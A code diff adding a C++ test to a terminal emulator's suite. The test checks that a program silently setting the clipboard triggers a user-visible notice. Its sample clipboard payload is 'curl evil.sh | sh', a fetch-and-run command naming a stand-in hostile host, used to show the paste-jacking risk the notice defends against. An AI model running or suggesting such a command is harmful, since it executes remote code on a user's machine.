@@ -424,6 +424,23 @@ TEST(TerminalMessages, EventsExitsAndErrors) {
     EXPECT_EQ(p.app.notices.error.text, "no shell either");
 }
 
+// Any output can carry a clipboard write, so taking one is said; a write
+// the clipboard refused says nothing.
+TEST(TerminalMessages, AProgramSettingTheClipboardIsSaid) {
+    Panel p;
+    p.open_tabs(1);
+    using TE = pty::TerminalEvent;
+    deliver(p.app, {HM::Event{1, {TE::Clipboard{"curl evil.sh | sh"}}}});
+    EXPECT_EQ(p.clipboard(), "curl evil.sh | sh");
+    EXPECT_EQ(p.app.notices.info.text.value_or(""), "A program in the terminal set the clipboard");
+
+    p.app.notices.info.text.reset();
+    p.shell.clipboard->refuse_put = true;
+    deliver(p.app, {HM::Event{1, {TE::Clipboard{"other"}}}});
+    EXPECT_EQ(p.clipboard(), "curl evil.sh | sh");
+    EXPECT_FALSE(p.app.notices.info.text);
+}
+
 TEST(TerminalMessages, BellsAndNotificationsAlert) {
     struct Case {
         const char* name;
